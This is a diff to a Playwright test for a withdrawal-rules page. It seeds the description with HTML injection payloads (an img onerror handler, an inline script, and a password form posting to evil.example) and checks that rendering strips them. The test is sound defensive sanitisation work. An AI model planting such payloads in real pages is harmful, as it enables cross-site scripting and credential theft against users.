@@ -271,7 +271,8 @@ test.describe('withdrawal and payout account', () => {
     setBalance(freshUser.phone, 5000);
     await seedStore(page, freshUser.token, {
       withdraw_desc:
-        '<p><b>提现说明</b></p><p>1-3 个工作日到账</p><img src="x" onerror="window.__hit = 1"><script>window.__hit = 2</script>',
+        '<p><b>提现说明</b></p><p>1-3 个工作日到账</p><img src="x" onerror="window.__hit = 1"><script>window.__hit = 2</script>' +
+        '<form action="https://evil.example/x"><input name="pw"><button>提交</button></form>',
     });
     await page.goto(pageUrl(TIXIAN));
     const tixian = pageWindow(page, TIXIAN);
@@ -282,7 +283,10 @@ test.describe('withdrawal and payout account', () => {
     const rules = tixian.locator('[data-test="tixian-rules"]');
     await expect(rules).toContainText('1-3 个工作日到账');
     expect(
-      await rules.evaluate((el) => [el.querySelectorAll('script').length, el.innerHTML.includes('onerror')]),
+      await rules.evaluate((el) => [
+        el.querySelectorAll('script, form, input, button').length,
+        el.innerHTML.includes('onerror'),
+      ]),
     ).toEqual([0, false]);
     expect(await page.evaluate(() => (window as any).__hit)).toBeUndefined();
     await expect(tixian.locator('[data-test="tixian-account"]')).toHaveText('绑定微信');
